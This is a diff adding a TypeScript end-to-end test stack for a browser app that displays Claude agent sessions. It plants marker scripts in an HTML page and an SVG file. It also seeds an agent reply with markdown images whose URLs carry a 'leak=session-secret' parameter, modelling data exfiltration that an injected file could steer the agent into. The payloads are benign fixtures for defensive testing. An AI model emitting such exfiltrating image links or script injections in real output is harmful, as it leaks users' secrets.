@@ -1,0 +1,108 @@
+// The local stack for the safety browser test: one machine and one Claude
+// session whose folder holds files with planted scripts, an agent reply with
+// markdown images, and a control address that switches message-post failures.
+// Run as `npx tsx e2e/safetyStack.ts`; prints the addresses, secret and ids.
+import { randomBytes, randomUUID } from 'node:crypto';
+import { mkdirSync, mkdtempSync, writeFileSync } from 'node:fs';
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { AES256Encryption, encodeBase64, Encryption } from '@/encryption';
+import { apiCall, loginWithSecret } from '../devstack/client';
+import { startDemoCloud } from '../devstack/cloud/demo';
+import { startSimulatedMachine } from '../devstack/machine/machine';
+import { startSyncServer } from '../devstack/server';
+
+// Each planted script marks the page it ran in; the test looks for the mark.
+const PLANTED = `localStorage.setItem('planted-script-ran', location.href); document.title = 'PLANTED';`;
+
+async function main() {
+  const workspace = mkdtempSync(join(tmpdir(), 'trelvane-safety-e2e-'));
+  mkdirSync(join(workspace, 'site'), { recursive: true });
+  writeFileSync(join(workspace, 'site', 'page.html'), `<!doctype html><p>hello</p><script>${PLANTED}</script>\n`);
+  writeFileSync(
+    join(workspace, 'site', 'drawing.svg'),
+    `<svg xmlns="http://www.w3.org/2000/svg"><script>${PLANTED}</script><circle r="4"/></svg>\n`,
+  );
+  const secret = new Uint8Array(randomBytes(32));
+  const server = await startSyncServer({ port: 0 });
+  const machine = await startSimulatedMachine({
+    serverUrl: server.url,
+    secret,
+    workspaceDir: workspace,
+    host: 'e2e-host',
+    displayName: 'Studio',
+  });
+  const session = await machine.createSession({ flavor: 'claude', directory: 'site' });
+
+  // An agent reply with one https and one plain http image, as a hostile file could steer it to write.
+  const { token } = await loginWithSecret(server.url, secret);
+  const encryption = await Encryption.create(secret);
+  const wire = (await apiCall(server.url, token, 'GET', `/v1/sessions/${session.id}`)).body.session;
+  const key = encryption.decryptEncryptionKey(wire.dataEncryptionKey)!;
+  const text = [
+    'Here is the chart:',
+    '',
+    '![chart](https://images.example.test/chart.png?leak=session-secret)',
+    '',
+    '![pixel](http://127.0.0.1:9/pixel.png?leak=session-secret)',
+  ].join('\n');
+  const record = {
+    role: 'agent',
+    content: {
+      type: 'output',
+      data: {
+        type: 'assistant',
+        uuid: randomUUID(),
+        parentUuid: null,
+        message: { role: 'assistant', model: 'claude-sonnet-4-5', content: [{ type: 'text', text }] },
+      },
+    },
+  };
+  const [sealed] = await new AES256Encryption(key).encrypt([record]);
+  await apiCall(server.url, token, 'POST', `/v3/sessions/${session.id}/messages`, {
+    messages: [{ localId: randomUUID(), content: encodeBase64(sealed) }],
+  });
+
+  // POST /fail makes every message post fail; POST /pass lets them through again.
+  const control = createServer((req, res) => {
+    if (req.url === '/fail') server.setMessagePostFault(() => 'fail-before');
+    else if (req.url === '/pass') server.setMessagePostFault(null);
+    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
+    res.end();
+  });
+  await new Promise<void>((resolve) => control.listen(0, '127.0.0.1', resolve));
+
+  // The app starts behind the cloud sign-in: the demo phone's workspace is this account.
+  const cloud = await startDemoCloud({
+    port: 0,
+    syncUrl: server.url,
+    secret,
+    machines: [{ machine_id: machine.machineId, name: 'Studio' }],
+    workspace,
+    stepDelayMs: 0,
+    logRequests: false,
+    hostedMachine: false,
+  });
+  for (const line of cloud.lines) console.log(line);
+  console.log(`Local sync server: ${server.url}`);
+  console.log(`Control: http://127.0.0.1:${(control.address() as AddressInfo).port}`);
+  console.log(`Demo secret: ${Buffer.from(secret).toString('base64url')}`);
+  console.log(`Session: ${session.id}`);
+
+  const stop = async () => {
+    control.close();
+    await cloud.stop();
+    await machine.stop();
+    await server.close();
+    process.exit(0);
+  };
+  process.on('SIGINT', () => void stop());
+  process.on('SIGTERM', () => void stop());
+}
+
+main().catch((error) => {
+  console.error('[safety e2e stack] failed to start:', error);
+  process.exit(1);
+});
